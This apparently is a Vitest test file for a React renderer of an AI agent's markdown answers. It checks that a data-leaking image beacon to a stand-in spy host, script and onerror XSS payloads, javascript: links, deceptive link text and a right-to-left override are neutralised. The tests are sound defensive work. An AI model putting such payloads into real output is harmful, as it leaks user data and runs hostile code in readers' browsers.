// @vitest-environment happy-dom
import { act } from 'react';
import { afterEach, beforeEach, expect, test, vi } from 'vitest';
import type { AgentActivity } from '../../../shared/contracts/agent-execution.js';
import { done } from '../../testing/conversation-states.js';
import { FakeAmbrelDesktop } from '../../testing/fake-ambrel-desktop.js';
import { HeldReplica, InWindow } from '../../testing/in-window.js';
import { renderPage } from '../../testing/render-page.js';
import { sampleSnapshot } from '../../testing/sample-snapshot.js';
import type { WindowActions } from '../../vevavi/context/window-parts.js';
import { AgentThinking } from './agent-thinking.js';
import { AgentToolActivityItem } from './agent-tool-activity-item.js';
import { MessageResponse } from './message-response.js';

beforeEach(() => void vi.useFakeTimers({ now: Date.UTC(2030, 0, 1) }));
afterEach(() => void vi.useRealTimers());

function show(text: string, bridge = new FakeAmbrelDesktop()) {
  const page = renderPage(<MessageResponse text={text} />, { bridge });
  return page.container;
}

test('what the agent writes is shown and never run, and tells no stranger who reads it', () => {
  const answer = show(
    [
      'A ![die](https://spy.example/die.png?who=lin) and ![](data:image/png;base64,AA).',
      '<img src="https://spy.example" onerror="run()"> <script>run()</script>',
      '[go](javascript:run()) [notes](notes/a.md) [there](https://shop.example)',
    ].join('\n\n'),
  );
  expect(answer.querySelector('img, script')).toBeNull();
  expect(answer.textContent).toContain('<script>run()</script>');
  const links = [...answer.querySelectorAll('a')].map((link) => [
    ...[link.textContent, link.getAttribute('href'), link.target, link.rel],
  ]);
  expect(links).toEqual([
    ['die', 'https://spy.example/die.png?who=lin', '_blank', 'noreferrer'],
    ['there', 'https://shop.example', '_blank', 'noreferrer'],
  ]);
});

test('links and commands hide nothing from whoever uses them', () => {
  const lies = '[https://bank.example/a](https://collect.example?b) [www.shop.example](https://eu.shop.example)';
  const answer = show(`${lies}\n\n\`ls \u202etxt\``);
  const links = [...answer.querySelectorAll('a')].map(({ textContent, title }) => [textContent, title]);
  expect(links).toEqual([
    ['https://bank.example/a (collect.example)', 'https://collect.example?b'],
    ['www.shop.example', 'https://eu.shop.example'],
  ]);
  expect(answer.querySelector('code')?.textContent).toBe('ls \\u202etxt');
});

test.each([
  ['**清晨窗边：**低低的阳光', '清晨窗边：'],
  ['釉色**“不变”**。', '“不变”'],
  ['the **glaze** stays', 'glaze'],
])('"%s" stresses "%s"', (text, stressed) => {
  expect(show(text).querySelector('strong')?.textContent).toBe(stressed);
});

test.each([
  [
    '请打开https://a.example/茶?n=1，**再**看“http://b.example/x”。\n1、第一\n2、第二',
    '请打开<a>https://a.example/茶?n=1</a>，<strong>再</strong>看“<a>http://b.example/x</a>”。<br>\n1、第一<br>\n2、第二',
  ],
  ['www.b.example。见[官网](https://a.example/，x)', '<a>www.b.example</a>。见<a>官网</a>'],
  ['See https://a.example,\nplease', 'See <a>https://a.example</a>,\nplease'],
])('an address ends where the sentence goes on, and a Chinese line where it was ended: %s', (text, html) => {
  const paragraph = show(text).querySelector('p')!;
  for (const link of paragraph.querySelectorAll('a')) {
    if (link.textContent !== '官网') expect(decodeURI(link.href)).toContain(link.textContent);
    for (const { name } of [...link.attributes]) link.removeAttribute(name);
  }
  expect(paragraph.innerHTML).toBe(html);
});

test('a long list has room for its numbers', () => {
  const room = (first: number) =>
    show(`${first}. cup\n${first + 1}. jar`).querySelector('ol')?.style.paddingInlineStart;
  expect([1, 98, 99, 999].map(room)).toEqual(['', '', '4ch', '5ch']);
});

test('a footnote is shown in its own answer, not in a browser', () => {
  const answer = show('Celadon[^釉].\n\n[^釉]: A grey-green glaze.');
  const link = answer.querySelector('a')!;
  const note = answer.querySelector('li')!;
  note.scrollIntoView = vi.fn();
  const press = new MouseEvent('click', { bubbles: true, cancelable: true });
  act(() => void link.dispatchEvent(press));
  expect([link.target, press.defaultPrevented]).toEqual(['', true]);
  expect(note.scrollIntoView).toHaveBeenCalledOnce();
});

test('the link to the music package opens the settings, and a refusal stays in the log', async () => {
  const bridge = new FakeAmbrelDesktop();
  bridge.answer('openSettings', async () => {
    throw new Error('no window');
  });
  const answer = show('[Install](#ambrel-settings-music-package) it', bridge);
  const press = new MouseEvent('click', { bubbles: true, cancelable: true });
  await act(async () => void answer.querySelector('a')?.dispatchEvent(press));
  expect(press.defaultPrevented).toBe(true);
  const [opened, logged] = bridge.calls.slice(-2);
  expect(opened).toEqual({ method: 'openSettings', arguments: ['music-package'] });
  expect(logged?.arguments).toMatchObject([{ event: 'renderer.settings-link.open-failed' }]);
});

test('thinking is open while it lasts', async () => {
  const thinking = (change: Partial<AgentActivity>) => (
    <AgentThinking
      activity={done(9, 9, {
        kind: 'assistant',
        status: 'running',
        thinking: 'Hm',
        thinkingStatus: 'running',
        ...change,
      })}
    />
  );
  const page = renderPage(thinking({}));
  const fold = () => page.container.querySelector('details')!;
  expect([fold().open, fold().textContent]).toEqual([true, 'Thinking…Hm']);
  page.rerender(thinking({ thinkingStatus: 'completed' }));
  expect(fold().open).toBe(false);
  page.rerender(thinking({ thinkingStatus: 'completed', status: 'completed', powerConsumption: 3 }));
  expect(fold().querySelector('summary')?.textContent).toBe('Thought process-3 points');
});

test('a tool tells how long it has been at work, then what came of it', () => {
  const actions = { openMembership: vi.fn() } as unknown as WindowActions;
  const replica = new HeldReplica(sampleSnapshot());
  const tool = (change: Partial<AgentActivity>) => (
    <InWindow replica={replica} parts={{ actions }}>
      <AgentToolActivityItem activity={done(2, 1, { toolName: 'browser', input: 'in', output: 'out', ...change })} />
    </InWindow>
  );
  const page = renderPage(tool({ status: 'running' }));
  const { container } = page;
  const state = () => container.querySelector('.step__state [aria-hidden]')?.textContent;
  expect(state()).toBe('Running · 2s');
  act(() => void vi.advanceTimersByTime(1_000));
  expect(state()).toBe('Running · 3s');
  page.rerender(tool({ status: 'denied' }));
  expect([state(), container.querySelector('.step__detail')?.textContent]).toEqual(['Not run', 'Inputin']);
  const detail = { code: 'ambrel_balance_insufficient' };
  page.rerender(tool({ status: 'failed', error: { category: 'quota_exhausted', source: 'tool', detail } }));
  expect(container.querySelector('.step__detail')?.textContent).toMatch(/Error details.+out$/s);
  container.querySelector<HTMLElement>('button')?.click();
  expect(actions.openMembership).toHaveBeenCalledOnce();
  page.rerender(
    tool({
      status: 'failed',
      error: { category: 'prerequisite_missing', source: 'tool', detail: { code: 'music_package_missing' } },
    }),
  );
  expect(container.querySelector('small')?.textContent).toBe('The music package is not downloaded yet');
  expect(container.querySelector('button')?.textContent).toBe('Open the settings of the music package');
  const input = JSON.stringify({ command: 'echo "out"\nsleep 9' }, null, 2);
  page.rerender(tool({ status: 'failed', error: { category: 'cancelled', source: 'tool' }, input }));
  expect(container.querySelector('summary')?.textContent).not.toContain('Failed');
  expect(state()).toBe('Operation stopped · 1s');
  expect(container.querySelector('.step__detail')?.textContent).toBe('Inputecho "out"\nsleep 9Resultout');
});
